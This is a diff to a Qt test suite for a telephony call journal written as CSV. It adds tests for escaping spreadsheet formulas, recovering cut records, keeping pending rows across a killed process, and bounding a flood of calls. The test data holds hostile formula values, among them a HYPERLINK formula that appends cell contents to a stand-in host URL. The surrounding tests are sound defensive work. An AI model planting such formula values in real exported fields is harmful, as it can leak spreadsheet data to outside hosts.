@@ -1,7 +1,9 @@
 // The call journal without a window: the rows of a scenario of calls, fed
 // through the decoder and the call core as in the program; the journal file
-// (append only, a full disk, a killed writer, what Python's csv module
-// reads); the hook commands.
+// (append only, a full disk, a killed writer, a cut record, what Python's csv
+// module reads, what a spreadsheet would take for a formula); the rows owed
+// at the end of a run (a normal end, a killed process); the bound on open
+// calls; the hook commands.
 
 #include "CallCore.h"
 #include "ConfigRead.h"
@@ -13,10 +15,12 @@
 #include "VigilonTestSupport.h"
 
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QSignalSpy>
 #include <QTemporaryDir>
 #include <QTest>
@@ -71,14 +75,16 @@ TNameLookups Names() {
 // window wires them.
 struct TRig {
     QTemporaryDir Dir;
+    QString Folder; // the settings and the journal: Dir's unless given
     TConfigRead Settings{nullptr};
     TCallCore* Core = nullptr;
     TD3Access Decoder{nullptr};
     TJournal* Journal = nullptr;
     QList<TJournalRow> Rows;
 
-    explicit TRig(bool WithJournal) {
-        Settings.SetBaseFolder(Dir.path());
+    explicit TRig(bool WithJournal, const QString& AFolder = {})
+        : Folder(AFolder.isEmpty() ? Dir.path() : AFolder) {
+        Settings.SetBaseFolder(Folder);
         Settings.SetIniFileName(QStringLiteral("Vigilon.ini"));
         Core = new TCallCore(&Settings, Names(), &Decoder);
         Core->ReadConfig();
@@ -106,7 +112,7 @@ struct TRig {
             Core->Clearing(R, N, T, C);
         });
         if (WithJournal) {
-            Journal = new TJournal(Core, Names(), Dir.path(), Core);
+            Journal = new TJournal(Core, Names(), Folder, Core);
             Journal->ApplySettings();
             Journal->Tracker()->SetReleaseWait(200);
             QObject::connect(Journal->Tracker(), &TCallTracker::CallFinished, Core,
@@ -118,6 +124,36 @@ struct TRig {
 
 QString Iso(const QDateTime& T) {
     return journal::IsoTime(T);
+}
+
+// The records of a CSV file as Python's csv module reads them.
+QList<QStringList> PythonRecords(const QString& Path) {
+    QProcess python;
+    python.start("python3", {"-c",
+                             "import csv,json,sys\n"
+                             "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+                             "    print(json.dumps(list(csv.reader(f))))\n",
+                             Path});
+    if (!python.waitForFinished(30000) || python.exitCode() != 0)
+        return {{QStringLiteral("python3 failed: ") + python.readAllStandardError()}};
+    QList<QStringList> records;
+    for (const auto& record : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
+        QStringList fields;
+        for (const auto& field : record.toArray())
+            fields.append(field.toString());
+        records.append(fields);
+    }
+    return records;
+}
+
+// The records of a CSV file as the journal window reads them.
+QList<QStringList> OwnRecords(const QByteArray& Bytes) {
+    qsizetype next = 0;
+    QList<QStringList> records;
+    for (const journal::TRecordSpan& span : journal::ScanRecords(Bytes, 0, next))
+        records.append(
+            journal::ParseRecord(QByteArrayView(Bytes).sliced(span.Begin, span.End - span.Begin)));
+    return records;
 }
 
 } // namespace
@@ -139,8 +175,17 @@ private slots:
     void logsAsWithoutJournal();
     void fileIsAppendedOnly();
     void pythonReadsFieldsBack();
+    void fieldsHoldNoFormula_data();
+    void fieldsHoldNoFormula();
+    void noFieldOfARowStartsAFormula();
+    void cutRecordIsEnded_data();
+    void cutRecordIsEnded();
     void fullDiskKeepsRows();
     void killedWriterKeepsRows();
+    void rowsWrittenAtEndOfRun();
+    void rowsOfAKilledRunWrittenAtNextStart();
+    void floodOfCallsIsBounded_data();
+    void floodOfCallsIsBounded();
     void hookEnvironment();
     void hookTakesTextLiterally();
     void hookTimeLimit();
@@ -447,34 +492,157 @@ void TestJournal::pythonReadsFieldsBack() {
     row.ChargeFactor = 12;
     row.Currency = QStringLiteral("€");
     file.Append(journal::CsvRecord(journal::Fields(row)));
-    QProcess python;
-    python.start("python3", {"-c",
-                             "import csv,json,sys\n"
-                             "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
-                             "    print(json.dumps(list(csv.reader(f))))\n",
-                             path});
-    QVERIFY(python.waitForFinished(30000));
-    QCOMPARE(python.exitCode(), 0);
-    const QJsonArray records = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
+    const QList<QStringList> records = PythonRecords(path);
     QCOMPARE(records.size(), 2);
-    QStringList header, fields;
-    for (const auto& v : records[0].toArray())
-        header.append(v.toString());
-    for (const auto& v : records[1].toArray())
-        fields.append(v.toString());
-    QCOMPARE(header, journal::ColumnNames());
-    QCOMPARE(fields, journal::Fields(row));
-    QCOMPARE(fields[journal::ColRemoteName], QString::fromUtf8(TrickyName));
-    QCOMPARE(fields[journal::ColAmount], QStringLiteral("0.84"));
+    QCOMPARE(records[0], journal::ColumnNames());
+    // The name's line end is written escaped, as in the main log.
+    QStringList fields = journal::Fields(row);
+    fields[journal::ColRemoteName] = QStringLiteral("Smith, \"Ann\"\\x0D\\x0Aand family");
+    QCOMPARE(records[1], fields);
+    QCOMPARE(records[1][journal::ColOwnName], QStringLiteral("Büro \"Süd\", 2. Stock"));
+    QCOMPARE(records[1][journal::ColAmount], QStringLiteral("0.84"));
     // Our own reader agrees.
-    qsizetype next = 0;
     const QByteArray bytes = testfiles::ReadBytes(path);
-    const auto spans = journal::ScanRecords(bytes, 0, next);
-    QCOMPARE(spans.size(), 2);
+    qsizetype next = 0;
+    QCOMPARE(journal::ScanRecords(bytes, 0, next).size(), 2);
     QCOMPARE(next, bytes.size());
-    QCOMPARE(journal::ParseRecord(
-                 QByteArrayView(bytes).sliced(spans[1].Begin, spans[1].End - spans[1].Begin)),
-             fields);
+    QCOMPARE(OwnRecords(bytes), records);
+}
+
+void TestJournal::fieldsHoldNoFormula_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QByteArray>("field"); // as the file holds it
+    QTest::addColumn<QString>("readBack"); // as the journal window reads it
+    const auto same = [](const char* Text, const char* Field) {
+        QTest::newRow(Text) << QString::fromUtf8(Text) << QByteArray(Field)
+                            << QString::fromUtf8(Text);
+    };
+    same("Müller", "Müller");
+    same("030-1234", "030-1234");
+    QTest::newRow("empty") << QString() << QByteArray() << QString();
+    same("=HYPERLINK(\"http://x.test/\"&A1,\"call back\")",
+         "\"'=HYPERLINK(\"\"http://x.test/\"\"&A1,\"\"call back\"\")\"");
+    same("=5552", "'=5552");
+    same("@SUM(1+1)", "'@SUM(1+1)");
+    same("-2+3", "'-2+3");
+    same("+1+1", "'+1+1");
+    same("+", "'+");
+    same("+4930 1234", "'+4930 1234");
+    same("+493012345", "+493012345");
+    // An apostrophe of the text's own stays, one more goes in front.
+    same("'tis", "'tis");
+    same("'=1", "''=1");
+    same("'+4930", "''+4930");
+    // Control bytes are escaped; a leading tab or CR still gets its guard.
+    QTest::newRow("leading tab") << QStringLiteral("\t=1+1") << QByteArray("'\\x09=1+1")
+                                 << QStringLiteral("\\x09=1+1");
+    QTest::newRow("leading CR") << QStringLiteral("\r=1") << QByteArray("'\\x0D=1")
+                                << QStringLiteral("\\x0D=1");
+    QTest::newRow("ESC and NUL") << QString::fromUtf8(QByteArray("a\x1b[2Jb\0c", 8))
+                                 << QByteArray("a\\x1B[2Jb\\x00c")
+                                 << QStringLiteral("a\\x1B[2Jb\\x00c");
+    QTest::newRow("line end") << QStringLiteral("Smith, \"Ann\"\r\nand family")
+                              << QByteArray("\"Smith, \"\"Ann\"\"\\x0D\\x0Aand family\"")
+                              << QStringLiteral("Smith, \"Ann\"\\x0D\\x0Aand family");
+}
+
+void TestJournal::fieldsHoldNoFormula() {
+    QFETCH(QString, text);
+    QFETCH(QByteArray, field);
+    QFETCH(QString, readBack);
+    QCOMPARE(journal::CsvField(text), field);
+    const QByteArray record = journal::CsvRecord({text, text, QStringLiteral("x")});
+    QCOMPARE(record, field + ',' + field + ",x\r\n");
+    QCOMPARE(OwnRecords(record), (QList<QStringList>{{readBack, readBack, QStringLiteral("x")}}));
+}
+
+void TestJournal::noFieldOfARowStartsAFormula() {
+    // Every text of a row, through the tracker as a source hands it over,
+    // read by Python's csv as a spreadsheet would import it.
+    const QByteArray hostile = "=HYPERLINK(\"http://x.test/\",\"call back\")";
+    TNameLookups names{[&](const QByteArray&, bool) { return QByteArray("@SUM(1+1)"); },
+                       [&](const QByteArray&, bool) { return QByteArray("-2+3"); }};
+    TCallTracker tracker(names, nullptr, [] { return QStringLiteral("\tsource"); });
+    tracker.SetClearingMessages(false);
+    QTemporaryDir dir;
+    TJournalFile file;
+    file.SetPath(dir.filePath("calls.csv"));
+    connect(&tracker, &TCallTracker::CallFinished, this,
+            [&](const TJournalRow& Row) { file.Append(journal::CsvRecord(journal::Fields(Row))); });
+    tracker.Begin(1, true, 1, "=5552", hostile);
+    tracker.Begin(2, false, 1, "+4930123", "\r+1");
+    tracker.Disconnected(1, 0);
+    tracker.Disconnected(2, 0);
+    const QList<QStringList> records = PythonRecords(file.Path());
+    QCOMPARE(records.size(), 3);
+    for (const QStringList& record : records.sliced(1)) {
+        QCOMPARE(record.size(), int(journal::ColumnCount));
+        for (const QString& field : record) {
+            const bool international = QRegularExpression("^\\+[0-9]+$").match(field).hasMatch();
+            QVERIFY2(international || field.isEmpty() ||
+                         !QStringLiteral("=+-@\t\r").contains(field[0]),
+                     qPrintable(field));
+        }
+    }
+    QCOMPARE(records[1][journal::ColOwnNumber], QStringLiteral("'=5552"));
+    QCOMPARE(records[1][journal::ColRemoteNumber], "'" + QString::fromUtf8(hostile));
+    QCOMPARE(records[1][journal::ColRemoteName], QStringLiteral("'@SUM(1+1)"));
+    QCOMPARE(records[1][journal::ColOwnName], QStringLiteral("'-2+3"));
+    QCOMPARE(records[1][journal::ColSource], QStringLiteral("'\\x09source"));
+    QCOMPARE(records[2][journal::ColOwnNumber], QStringLiteral("+4930123"));
+    QCOMPARE(records[2][journal::ColRemoteNumber], QStringLiteral("'\\x0D+1"));
+    // The journal window shows the texts as they came.
+    const QList<QStringList> own = OwnRecords(testfiles::ReadBytes(file.Path()));
+    QCOMPARE(own.size(), 3);
+    QCOMPARE(own[1][journal::ColRemoteNumber], QString::fromUtf8(hostile));
+    QCOMPARE(own[1][journal::ColOwnNumber], QStringLiteral("=5552"));
+    QCOMPARE(own[1][journal::ColSource], QStringLiteral("\\x09source"));
+}
+
+void TestJournal::cutRecordIsEnded_data() {
+    QTest::addColumn<QByteArray>("cut");   // the last record as the cut left it
+    QTest::addColumn<QStringList>("kept"); // its fields as read back
+    const QByteArray start = "2026-12-17T09:30:00+00:00,,incoming,1,555,Office,";
+    const QStringList fields{"2026-12-17T09:30:00+00:00", "", "incoming", "1", "555", "Office"};
+    QTest::newRow("in a quoted name")
+        << start + "0301234,\"Müller, Ha" << fields + QStringList{"0301234", "Müller, Ha"};
+    QTest::newRow("after a number") << start + "0301234" << fields + QStringList{"0301234"};
+    QTest::newRow("between CR and LF") << start + "0301234\r" << fields + QStringList{"0301234"};
+    QTest::newRow("after a doubled quote")
+        << start + "0301234,\"Bar \"\"Zum" << fields + QStringList{"0301234", "Bar \"Zum"};
+    QTest::newRow("in a quoted line end of an older row")
+        << start + "0301234,\"Smith\r\nand fam"
+        << fields + QStringList{"0301234", "Smith\r\nand fam"};
+}
+
+void TestJournal::cutRecordIsEnded() {
+    QFETCH(QByteArray, cut);
+    QFETCH(QStringList, kept);
+    QTemporaryDir dir;
+    const QString path = dir.filePath("calls.csv");
+    testfiles::WriteBytes(path, journal::CsvHeader() + cut);
+    TJournalFile file;
+    file.SetPath(path);
+    TJournalRow row;
+    row.Start = row.End = FClock.Time;
+    row.RemoteNumber = QStringLiteral("0409999");
+    row.Result = QStringLiteral("missed");
+    file.Append(journal::CsvRecord(journal::Fields(row)));
+    QCOMPARE(file.PendingRecords(), qsizetype(0));
+    const QByteArray bytes = testfiles::ReadBytes(path);
+    QVERIFY2(bytes.startsWith(journal::CsvHeader() + cut), bytes.constData());
+    QVERIFY(bytes.endsWith(journal::CsvRecord(journal::Fields(row))));
+    // Python's csv and our reader: the cut record kept, the row one of its own.
+    const QList<QList<QStringList>> readers{PythonRecords(path), OwnRecords(bytes)};
+    for (const QList<QStringList>& records : readers) {
+        QCOMPARE(records.size(), 3);
+        QCOMPARE(records[0], journal::ColumnNames());
+        QCOMPARE(records[1], kept);
+        QCOMPARE(records[2], journal::Fields(row));
+    }
+    // The next row is simply appended.
+    file.Append(journal::CsvRecord(journal::Fields(row)));
+    QCOMPARE(testfiles::ReadBytes(path), bytes + journal::CsvRecord(journal::Fields(row)));
 }
 
 void TestJournal::fullDiskKeepsRows() {
@@ -523,6 +691,150 @@ void TestJournal::killedWriterKeepsRows() {
     const QByteArray bytes = testfiles::ReadBytes(path);
     QCOMPARE(bytes.count("\r\n"), 12); // the header and eleven rows
     QVERIFY(bytes.endsWith("row 10\r\n"));
+}
+
+void TestJournal::rowsWrittenAtEndOfRun() {
+    TRig rig(true);
+    rig.Journal->Tracker()->SetReleaseWait(600000); // no release comes in this test
+    const QString pending = rig.Journal->PendingPath();
+    QCOMPARE(pending, rig.Journal->FilePath() + ".pending");
+    // An answered call whose release has not come, and a call still ringing.
+    rig.Feed(Record(1, 1, SETUP, {Called("555"), Calling("0301234")}));
+    rig.Feed(Record(1, 1, CONNECT));
+    Tick(30);
+    rig.Feed(Record(1, 1, DISCONNECT, {Cause(16)}));
+    rig.Feed(Record(1, 2, SETUP, {Called("555"), Calling("0409999")}));
+    // The waiting row is kept beside the journal at once.
+    QTRY_VERIFY(QFile::exists(pending));
+    QCOMPARE(rig.Rows.size(), 0);
+    const QList<QStringList> kept = OwnRecords(testfiles::ReadBytes(pending));
+    QCOMPARE(kept.size(), 1);
+    QCOMPARE(kept[0][journal::ColResult], QStringLiteral("answered"));
+    QVERIFY(!QFile::exists(rig.Journal->FilePath()));
+    Tick(5);
+    rig.Journal->EndOfRun();
+    // Both rows are in the journal, in the order the calls ended; nothing is
+    // left pending.
+    QCOMPARE(rig.Rows.size(), 2);
+    const QList<QStringList> records = PythonRecords(rig.Journal->FilePath());
+    QCOMPARE(records.size(), 3);
+    QCOMPARE(records[1][journal::ColRemoteNumber], QStringLiteral("0301234"));
+    QCOMPARE(records[1][journal::ColResult], QStringLiteral("answered"));
+    QCOMPARE(records[1][journal::ColSeconds], QStringLiteral("30"));
+    QCOMPARE(records[2][journal::ColRemoteNumber], QStringLiteral("0409999"));
+    QCOMPARE(records[2][journal::ColResult], QString::fromLatin1(journal::ResultCutOff));
+    QCOMPARE(records[2][journal::ColEnd], Iso(FClock.Time));
+    QVERIFY(!QFile::exists(pending));
+}
+
+void TestJournal::rowsOfAKilledRunWrittenAtNextStart() {
+    // A child run sees a call end, keeps its row pending and is killed
+    // during the wait for the release.
+    QTemporaryDir dir;
+    QProcess child;
+    child.setProcessChannelMode(QProcess::ForwardedErrorChannel);
+    child.start(QCoreApplication::applicationFilePath(), {"--end-call-and-wait", dir.path()});
+    QVERIFY(child.waitForStarted());
+    QByteArray said;
+    QTRY_VERIFY_WITH_TIMEOUT((said += child.readAllStandardOutput()).contains("waiting"), 20000);
+    ::kill(pid_t(child.processId()), SIGKILL);
+    QVERIFY(child.waitForFinished());
+    const QString journalPath = dir.filePath("calls.csv");
+    const QString pending = journalPath + ".pending";
+    QVERIFY(QFile::exists(pending));
+    const QByteArray before = testfiles::ReadBytes(journalPath); // the rows that did not wait
+    QCOMPARE(OwnRecords(before).size(), 2);
+    // A start without the journal leaves the row owed.
+    {
+        TRig off(false, dir.path());
+        TJournal journal(off.Core, Names(), dir.path());
+        journal.ApplySettings();
+        journal.EndOfRun();
+        QVERIFY(QFile::exists(pending));
+        QCOMPARE(testfiles::ReadBytes(journalPath), before);
+    }
+    // The next start with it writes the row, after what the journal held,
+    // and removes the pending file; its own rows follow.
+    TRig rig(true, dir.path());
+    QVERIFY(!QFile::exists(pending));
+    const QByteArray after = testfiles::ReadBytes(journalPath);
+    QVERIFY(after.startsWith(before));
+    QList<QStringList> records = PythonRecords(journalPath);
+    QCOMPARE(records.size(), 3);
+    QCOMPARE(records[2][journal::ColRemoteNumber], QStringLiteral("0301234"));
+    QCOMPARE(records[2][journal::ColResult], QStringLiteral("answered"));
+    QCOMPARE(records[2][journal::ColUnits], QStringLiteral("3"));
+    rig.Feed(Record(1, 1, SETUP, {Called("555"), Calling("0409999")}));
+    rig.Feed(Record(1, 1, DISCONNECT, {Cause(16)}));
+    rig.Feed(Record(2, 1, RELEASE_COMPLETE));
+    records = PythonRecords(journalPath);
+    QCOMPARE(records.size(), 4);
+    QCOMPARE(records[3][journal::ColRemoteNumber], QStringLiteral("0409999"));
+    // A second start finds nothing more to write.
+    TRig again(true, dir.path());
+    QCOMPARE(PythonRecords(journalPath).size(), 4);
+}
+
+void TestJournal::floodOfCallsIsBounded_data() {
+    QTest::addColumn<bool>("clearingMessages");
+    QTest::newRow("D channel") << true;
+    QTest::newRow("call monitor") << false;
+}
+
+void TestJournal::floodOfCallsIsBounded() {
+    QFETCH(bool, clearingMessages);
+    TCallTracker tracker(Names(), nullptr, [] { return QStringLiteral("callmonitor"); });
+    tracker.SetClearingMessages(clearingMessages);
+    tracker.SetReleaseWait(600000);
+    qsizetype rows = 0, debugLines = 0, most = 0;
+    TJournalRow last;
+    connect(&tracker, &TCallTracker::CallFinished, this, [&](const TJournalRow& Row) {
+        ++rows;
+        last = Row;
+    });
+    connect(&tracker, &TCallTracker::DebugLine, this, [&](const QString&) { ++debugLines; });
+    // 100,000 calls that never end, each with its own id.
+    constexpr int Flood = 100000;
+    QElapsedTimer took;
+    took.start();
+    for (int i = 0; i < Flood; ++i) {
+        tracker.Begin(1000 + i, true, 0, "555", QByteArray::number(i));
+        most = std::max(most, tracker.OpenCalls());
+    }
+    qInfo("%d calls through the tracker in %lld ms", Flood, qint64(took.elapsed()));
+    QCOMPARE(most, TCallTracker::MaxOpenCalls);
+    QCOMPARE(rows, Flood - TCallTracker::MaxOpenCalls);
+    QCOMPARE(debugLines, rows);
+    QCOMPARE(last.RemoteNumber, QString::number(Flood - TCallTracker::MaxOpenCalls - 1));
+    QCOMPARE(last.Result, QString::fromLatin1(journal::ResultCutOff));
+    // The next real call is journalled, and the oldest of the flood makes
+    // room for it.
+    tracker.Begin(7, true, 1, "555", "0301234");
+    tracker.Connected(7);
+    QCOMPARE(rows, Flood - TCallTracker::MaxOpenCalls + 1);
+    tracker.Disconnected(7, 16);
+    if (clearingMessages)
+        tracker.Clearing(7, true, RELEASE_COMPLETE, 0);
+    QCOMPARE(rows, Flood - TCallTracker::MaxOpenCalls + 2);
+    QCOMPARE(last.RemoteNumber, QStringLiteral("0301234"));
+    QCOMPARE(last.Result, QStringLiteral("answered"));
+    // Calls that ended and wait for their release are bounded too: beyond
+    // the bound the oldest is written without its release, in order.
+    tracker.FinishAll();
+    QCOMPARE(tracker.OpenCalls(), 0);
+    QStringList order;
+    connect(&tracker, &TCallTracker::CallFinished, this,
+            [&](const TJournalRow& Row) { order.append(Row.RemoteNumber); });
+    for (int i = 0; i < 200; ++i) {
+        tracker.Begin(i, false, 1, "555", QByteArray::number(i));
+        tracker.Disconnected(i, 16);
+        QVERIFY(tracker.OpenCalls() <= TCallTracker::MaxEndedCalls);
+    }
+    QStringList expected;
+    for (int i = 0; i < (clearingMessages ? 200 - TCallTracker::MaxEndedCalls : 200); ++i)
+        expected.append(QString::number(i));
+    QCOMPARE(order, expected);
+    QCOMPARE(tracker.WaitingRows().size(), clearingMessages ? TCallTracker::MaxEndedCalls : 0);
 }
 
 void TestJournal::hookEnvironment() {
@@ -657,10 +969,33 @@ static int WriteAndWait(const QString& Path) {
         ::pause();
 }
 
+// The child of rowsOfAKilledRunWrittenAtNextStart: journals a call without
+// a wait, then sees an answered call end with units, says so once its row is
+// kept pending, and waits for its release, which never comes.
+static int EndCallAndWait(const QString& Folder) {
+    TRig rig(true, Folder);
+    rig.Feed(Record(1, 3, SETUP, {Called("555"), Calling("0409999")}));
+    rig.Feed(Record(1, 3, DISCONNECT, {Cause(16)}));
+    rig.Feed(Record(2, 3, RELEASE_COMPLETE));
+    rig.Journal->Tracker()->SetReleaseWait(600000);
+    rig.Feed(Record(1, 1, SETUP, {Called("555"), Calling("0301234")}));
+    rig.Feed(Record(1, 1, CONNECT));
+    rig.Feed(Record(1, 1, FACILITY, {AocD(3)}));
+    rig.Feed(Record(1, 1, DISCONNECT, {Cause(16)}));
+    while (!QFile::exists(rig.Journal->PendingPath()))
+        QCoreApplication::processEvents(QEventLoop::WaitForMoreEvents);
+    std::fputs("waiting\n", stdout);
+    std::fflush(stdout);
+    for (;;)
+        ::pause();
+}
+
 int main(int argc, char** argv) {
     QCoreApplication app(argc, argv);
     if (argc == 3 && QByteArray(argv[1]) == "--write-and-wait")
         return WriteAndWait(QString::fromLocal8Bit(argv[2]));
+    if (argc == 3 && QByteArray(argv[1]) == "--end-call-and-wait")
+        return EndCallAndWait(QString::fromLocal8Bit(argv[2]));
     TestJournal test;
     return QTest::qExec(&test, argc, argv);
 }
